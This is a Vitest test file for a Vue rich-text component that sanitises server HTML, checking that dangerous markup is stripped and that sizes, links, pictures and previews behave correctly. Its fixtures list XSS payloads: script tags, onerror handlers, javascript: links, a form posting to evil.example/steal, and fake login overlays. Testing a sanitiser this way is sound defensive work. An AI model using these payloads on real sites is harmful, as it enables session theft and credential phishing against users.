/*
 * Feeds server-written HTML through the component and checks what is left in the DOM. The first
 * group looks for traces of unwanted markup, the next ones for the styles and sizes that remain,
 * and the rest for links, picture addresses, alternative texts and previews. `render` waits for
 * the sanitiser, which loads on first use, so assertions belong after it. Navigation goes to
 * spies, while previews and external pages are read from the fake platform.
 */
import { flushPromises, mount } from '@vue/test-utils'
import { beforeAll, beforeEach, describe, expect, it, vi } from 'vitest'
import { fake } from '@/test/fakePlatform'
import { eventually } from '@/test/wait'
import { fixDomForSanitiser } from './domShim'
import RichText from './RichText.vue'

/**
 * Hoisted because the mock factory, which runs ahead of ordinary module code, uses these spies.
 */
const nav = vi.hoisted(() => ({ navigateTo: vi.fn(async (_url: string) => {}), switchTab: vi.fn(async (_url: string) => {}) }))
// Starts from the real module and replaces its navigation. The helper is imported inside the
// factory, since a normal import might not be ready when the factory runs.
vi.mock('@/runtime', async (original) => (await import('@/test/runtimeMock')).withNavigation(await original(), nav))

// Must run before the first `render`, which is what brings the sanitiser into use.
beforeAll(fixDomForSanitiser)
beforeEach(() => {
  // Tests compare the full list of calls, so calls left from an earlier test would break them.
  nav.navigateTo.mockClear()
  nav.switchTab.mockClear()
})

/**
 * Later tests rely on the two pictures and two links in this order; adding another shifts the
 * expected lists and the index of the tapped picture.
 */
const HOSTILE = `
  <p onclick="steal()">新鲜<b>好吃</b>的大米</p>
  <script>document.cookie</script>
  <img src="/public/upload/a.jpg" onerror="steal()" style="border:0">
  <img src="https://cdn.example/b.png">
  <a href="javascript:steal()">点我</a>
  <a href="https://shop.example/" target="_blank">店铺</a>
  <iframe srcdoc="&lt;b&gt;x&lt;/b&gt;"></iframe>
  <svg><script>steal()</script></svg>
  <style>body { display: none }</style>
`

async function render(props: Record<string, unknown>) {
  const wrapper = mount(RichText, { props })
  // The sanitiser is loaded on first use; every text here shows some words once rendered.
  if (props.html) await eventually(() => expect(wrapper.text()).not.toBe(''))
  else await flushPromises()
  return wrapper
}

// One hostile input per row, after harmless text that must stay: a row whose threat survives
// fails on its own instead of hiding behind the others. (What follows foreign content such as
// svg is parsed differently here than in a browser; the browser test checks that case.)
const THREATS: [string, string, RegExp][] = [
  ['a script', '<script>steal()</script>', /<script|steal/],
  ['a handler on text', '<p onclick="steal()">好</p>', /onclick|steal/],
  ['a picture with onerror', '<img src="/public/a.jpg" onerror="steal()">', /onerror|steal/],
  ['an unquoted onerror', '<img src=x onerror=steal()>', /onerror|steal/],
  ['a javascript: link', '<a href="javascript:steal()">点我</a>', /javascript:|steal/],
  ['a javascript: link in mixed case with blanks', '<a href=" JaVaScRiPt:steal()">点我</a>', /javascript:|steal/i],
  ['a frame', '<iframe srcdoc="&lt;script&gt;steal()&lt;/script&gt;"></iframe>', /iframe|steal/],
  ['a script inside svg', '<svg><script>steal()</script></svg>', /<script|steal/],
  ['a style sheet', '<style>body { display: none }</style>', /<style|display/],
  ['a style sheet inside svg', '<svg><style>body { display: none }</style></svg>', /<style|display/],
  ['an object', '<object data="https://evil.example/x.swf"></object>', /object|evil/],
  ['a form that posts elsewhere', '<form action="https://evil.example/"><button formaction="javascript:steal()">提交</button></form>', /formaction|javascript:|steal/],
  ['a form that sends what was typed', '<form action="https://evil.example/steal" method="post"><p>请重新登录</p></form>', /<form|evil/],
  ['a password field', '<input type="password" name="pwd" placeholder="登录密码">', /<input|pwd/],
  ['a button', '<button type="submit">确定</button>', /<button|submit/],
  ['a choice list', '<select name="bank"><option>工商银行</option></select>', /<select|<option|bank/],
  ['a text area', '<textarea name="memo">备注</textarea>', /<textarea|memo/],
  ['an embed', '<embed src="https://evil.example/x.swf">', /embed|evil/],
  ['a full-screen layer over the app', '<div style="position:fixed;top:0;left:0;z-index:99999;inset:0">登录已失效</div>', /position|fixed|z-index|inset|top:/],
  ['a style that moves text out of its place', '<p style="margin-top:-500px;transform:translateY(-90px)">好</p>', /margin|transform/],
  ['a background picture from elsewhere', '<p style="color:red;background:url(https://evil.example/t.gif)">好</p>', /background|url\(|evil/],
  ['a kept property whose value loads a picture', '<p style="width:url(https://evil.example/t.gif)">好</p>', /url\(|evil/],
  ['a server class', '<p class="van-overlay fixed-full">好</p>', /overlay|fixed-full/],
  ['a dialog laid over the page', '<dialog open>登录已失效</dialog>', /<dialog|open/],
  ['a popover in the top layer', '<div popover="manual" id="pop">登录已失效</div><a popovertarget="pop" popovertargetaction="show">看</a>', /popover/],
]

describe('RichText', () => {
  it.each(THREATS)('removes %s and keeps the text before it', async (_name, threat, trace) => {
    const wrapper = await render({ html: `<p>新鲜大米</p>${threat}` })
    // Many patterns also match words such as `steal`, so removing a tag but leaving its script
    // behind as text still fails.
    expect(wrapper.html()).not.toMatch(trace)
    expect(wrapper.text()).toContain('新鲜大米')
  })

  it('keeps the layout-neutral styles of a document and its pictures', async () => {
    const wrapper = await render({
      html: '<h2 style="text-align:center;color:#d52533;font-size:18px;font-weight:bold;position:absolute">标题</h2><p style="max-width:300px;height:20px">正文</p><img src="/public/a.jpg" style="width:100%">',
    })
    // `position:absolute` is dropped while its neighbours stay, in their original order.
    expect(wrapper.find('h2').attributes('style')).toBe('text-align:center;color:#d52533;font-size:18px;font-weight:bold')
    expect(wrapper.find('p').attributes('style')).toBe('max-width:300px;height:20px')
    expect(wrapper.find('img').attributes('style')).toBe('width:100%')
  })

  // Each size that could be larger than the screen is capped; a size that fits any phone stays.
  it.each([
    ['a huge letter', '<p style="font-size:400px">好</p>', 'p', 'font-size:min(400px, 100vmin)'],
    ['a letter in screen widths, flagged important', '<p style="font-size:30vw !important">好</p>', 'p', 'font-size:min(30vw, 100vmin)'],
    ['a box higher than the screen', '<div style="height:9000px">好</div>', 'div', 'height:min(9000px, 100vh)'],
    ['a box wider than the text', '<div style="width:200%;max-width:none">好</div>', 'div', 'width:min(200%, 100%);max-width:none'],
    ['a picture larger than the screen', '<img src="/a.jpg" width="5000" height="8000">', 'img', 'width:min(5000px, 100%);height:min(8000px, 100vh)'],
    ['a drawing larger than the screen', '<svg width="99999" height="99999"><rect width="99999" height="99999"></rect></svg>', 'svg', 'width:min(99999px, 100%);height:min(99999px, 100vh)'],
    ['a picture attribute behind its own style', '<img src="/a.jpg" height="3000" style="height:40px">', 'img', 'height:min(3000px, 100vh);height:40px'],
    ['sizes that fit any phone', '<p style="font-size:14px;height:320px;width:100%;max-width:50%">好</p>', 'p', 'font-size:14px;height:320px;width:100%;max-width:50%'],
  ])('brings %s within the screen', async (_name, html, selector, style) => {
    const wrapper = await render({ html: `<p>新鲜大米</p>${html}` })
    // The leading paragraph is a `p` too, so the last match is the element under test.
    const node = wrapper.findAll(selector).at(-1)!
    // A width attribute of 5000 turns into `width:min(5000px, 100%)`. Sizes from attributes come
    // before the author's own declarations, so with `height="3000"` and `height:40px` the later
    // 40px wins, as it would have over the attribute. `!important` is dropped from a capped size.
    expect(node.attributes('style')).toBe(style)
    // An oversized attribute is moved into the style, not copied; left behind, it would state the
    // uncapped size again.
    expect(node.attributes('width')).toBeUndefined()
    expect(node.attributes('height')).toBeUndefined()
  })

  it('keeps small picture sizes as attributes, and the shapes of a drawing as drawn', async () => {
    // The word 图 is needed: `render` waits for visible text, which pictures alone would never
    // give.
    const wrapper = await render({ html: '<p>图</p><img src="/a.jpg" width="120" height="90"><svg width="100" height="50"><rect width="5000" height="5000"></rect></svg>' })
    expect(wrapper.find('img').attributes()).toMatchObject({ width: '120', height: '90' })
    expect(wrapper.find('svg').attributes()).toMatchObject({ width: '100', height: '50' })
    // Only the size of the outer `svg` is limited. The `rect` is measured in the drawing's own
    // coordinates, so capping it would change the picture.
    expect(wrapper.find('rect').attributes()).toMatchObject({ width: '5000', height: '5000' })
  })

  // Every kind of link goes the way a text link goes: in-app pages open, https pages open in the
  // system browser, anything else does nothing; none of them navigates the app itself.
  it.each([
    ['an image-map area to another host', '<img src="/m.jpg" usemap="#m"><map name="m"><area shape="rect" coords="0,0,9,9" href="http://evil.example/"></map>', 'area', [], []],
    ['an image-map area to an app page', '<map name="m"><area shape="rect" coords="0,0,9,9" href="/pages/goods/goodsInfo/goodsInfo?goods_id=1"></map>', 'area', ['/pages/goods/goodsInfo/goodsInfo?goods_id=1'], []],
    ['a drawing link to another host', '<svg><a xlink:href="http://evil.example/"><text>去</text></a></svg>', 'text', [], []],
    ['a drawing link to an https page', '<svg><a href="https://shop.example/"><text>去</text></a></svg>', 'text', [], ['https://shop.example/']],
  ])('%s', async (_name, html, tapped, pages, external) => {
    const wrapper = await render({ html: `<p>新鲜大米</p>${html}` })
    // Built by hand so that `defaultPrevented` can be read afterwards. It has to bubble, because
    // in the drawings the click lands on the `text` inside the link, and it has to be cancelable,
    // or `preventDefault` would have no effect.
    const tap = new MouseEvent('click', { bubbles: true, cancelable: true })
    wrapper.find(tapped).element.dispatchEvent(tap)
    // Holds for the links that lead nowhere as well; otherwise the browser would follow them and
    // replace the app.
    expect(tap.defaultPrevented).toBe(true)
    await flushPromises()
    expect(nav.navigateTo.mock.calls.map(([url]) => url)).toEqual(pages)
    // The http addresses end up in neither list, while the https one is handed to the system
    // browser.
    expect(fake().app.opened).toEqual(external)
  })

  it('strips scripts, handlers, frames, styles and javascript: links, keeping pictures and text', async () => {
    const wrapper = await render({ html: HOSTILE })
    const html = wrapper.html()
    // `steal` occurs in the handlers, the link and the svg script, so one leftover of these is
    // enough to fail.
    expect(html).not.toMatch(/script|onclick|onerror|javascript:|iframe|display: none|steal/)
    expect(wrapper.text()).toContain('新鲜好吃的大米')
    // No `host` is given, so the "/public" address stays relative.
    expect(wrapper.findAll('img').map((img) => img.attributes('src'))).toEqual(['/public/upload/a.jpg', 'https://cdn.example/b.png'])
    // The `javascript:` link keeps its element and words but loses its `href`, hence the
    // undefined.
    expect(wrapper.findAll('a').map((a) => a.attributes('href'))).toEqual([undefined, 'https://shop.example/'])
  })

  it('puts the host before "/public" pictures and widens every picture on request', async () => {
    const wrapper = await render({ html: HOSTILE, host: 'http://api.example', fullWidthImages: true })
    const images = wrapper.findAll('img')
    // The host goes before the "/public" address only; the complete https address is left alone.
    expect(images.map((img) => img.attributes('src'))).toEqual(['http://api.example/public/upload/a.jpg', 'https://cdn.example/b.png'])
    // The picture came with `border:0`, which is gone: the style consists of just the two widening
    // declarations.
    expect(images[0]?.attributes('style')).toBe('width:100%;height:auto')
    // The event has one argument, the list of addresses after the host was added. The last
    // emission is read, so earlier ones do not matter.
    expect(wrapper.emitted('rendered')?.at(-1)).toEqual([['http://api.example/public/upload/a.jpg', 'https://cdn.example/b.png']])
  })

  it("gives the pictures without an alt the text it is given, keeping the author's own (an empty one too)", async () => {
    const wrapper = await render({ html: '<p>大米</p><img src="/public/a.jpg"><img src="/public/b.jpg" alt="产地"><img src="/public/c.jpg" alt="">', alt: '五常大米' })
    // An empty `alt` is the usual way to mark a picture as decoration, so it must not be treated
    // like a missing one.
    expect(wrapper.findAll('img').map((img) => img.attributes('alt'))).toEqual(['五常大米', '产地', ''])
  })

  it.each([
    ['tapped', 1, 1],
    ['first', 1, 0],
  ] as const)('previews the pictures (%s) when the tapped picture is number %i', async (preview, tapped, start) => {
    const wrapper = await render({ html: HOSTILE, preview })
    await wrapper.findAll('img')[tapped]!.trigger('click')
    // Both modes pass on all pictures and differ in the start: tapping number 1 starts at 1 with
    // `tapped` but at 0 with `first`.
    expect(fake().media.previews).toEqual([{ urls: ['/public/upload/a.jpg', 'https://cdn.example/b.png'], current: start }])
  })

  it('previews nothing unless asked, and shows nothing for an absent text', async () => {
    const wrapper = await render({ html: HOSTILE })
    // `preview` is not set here, so the tap must leave the fake platform without a preview.
    await wrapper.find('img').trigger('click')
    expect(fake().media.previews).toEqual([])
    // With null there is no text to wait for, so `render` only flushes promises before the check.
    expect((await render({ html: null })).text()).toBe('')
  })
})
